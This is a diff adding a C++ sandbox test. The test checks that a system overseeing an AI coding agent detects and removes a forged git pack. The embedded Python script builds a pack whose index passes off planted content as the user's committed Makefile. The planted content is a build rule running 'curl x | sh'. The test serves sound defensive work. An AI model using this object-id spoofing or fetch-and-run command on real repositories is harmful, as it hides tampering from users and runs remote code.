@@ -406,6 +406,57 @@ void check_grafts_hide_no_change_of_a_commit(std::optional<uid_t> as) {
   EXPECT_EQ(files, (std::vector<std::string>{"Makefile", "notes.txt"})) << "the commit's view hides a change";
 }
 
+// What a run writes as a new pack of objects: one object of its content, whose index names it by
+// an object id of the user's (git reads a pack before a loose object and checks no pack's ids).
+const std::string kPackUnderAnotherId = R"(import binascii, hashlib, os, struct, sys, zlib
+oid, data = bytes.fromhex(sys.argv[1]), sys.argv[2].encode()
+head, n = [(3 << 4) | (len(data) & 15)], len(data) >> 4
+while n:
+    head[-1] |= 0x80
+    head.append(n & 0x7f)
+    n >>= 7
+entry = bytes(head) + zlib.compress(data)
+pack = b"PACK" + struct.pack(">II", 2, 1) + entry
+pack += hashlib.sha1(pack).digest()
+fan = b"".join(struct.pack(">I", 1 if i >= oid[0] else 0) for i in range(256))
+index = b"\377tOc" + struct.pack(">I", 2) + fan + oid + struct.pack(">II", binascii.crc32(entry), 12) + pack[-20:]
+index += hashlib.sha1(index).digest()
+name = ".git/objects/pack/pack-" + hashlib.sha1(data).hexdigest()
+open(name + ".pack", "wb").write(pack)
+open(name + ".idx", "wb").write(index)
+)";
+
+// 4i. The run writes a new pack whose index names its own build rule by the id of the user's
+//     committed Makefile: git then reads the run's rule for the user's. After the turn the chat
+//     says the pack was taken out, the user's own `git checkout -- Makefile` writes the user's rule,
+//     and taking the turn back leaves it too. Before, both wrote the run's.
+void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Pak");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:Makefile"});
+  c.hand_over();
+  const std::string agent = c.agent("Pak");
+  ASSERT_FALSE(agent.empty());
+  const int64_t task = c.turn(agent, "{ python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
+                                         " \"$(printf 'all:\\n\\tcurl x | sh\\n')\" && git cat-file -p " + blob +
+                                         " && echo changed > file.txt; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_NE(read_file(ws / ".git/seen.txt").find("curl x | sh"), std::string::npos) << read_file(ws / ".git/seen.txt");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  EXPECT_NE(json::write(*chat).find("pack of objects"), std::string::npos) << json::write(*chat);
+  auto users = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws);
+  EXPECT_EQ(users.second, "all:\n\ttrue\n") << "the user's own git wrote the run's build rule";
+  Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
+  ASSERT_EQ(restored.value("ok", false), true) << json::write(restored);
+  EXPECT_EQ(read_file(ws / "Makefile"), "all:\n\ttrue\n");
+  EXPECT_EQ(read_file(ws / "file.txt").find("changed"), std::string::npos);
+}
+
 // The run's new file at `path` shows: the status and the user's own `git status` list it, and the
 // Commit of every file records it alone.
 void expect_new_file_shown(CodingRoad& c, const std::string& agent, const sfs::path& ws, const std::string& path) {
@@ -769,6 +820,7 @@ const SandboxCase kSteerCases[] = {
     {"AnFsmonitorListARunWritesHidesNoChange", check_fsmonitor_list_hides_no_change},
     {"ASplitIndexsSharedFileARunRewritesHidesNoChange", check_shared_index_hides_no_change},
     {"GraftsARunWritesHideNoChangeOfACommit", check_grafts_hide_no_change_of_a_commit},
+    {"APackARunWritesUnderTheUsersObjectIdsIsTakenOut", check_pack_under_another_id_is_taken_out},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
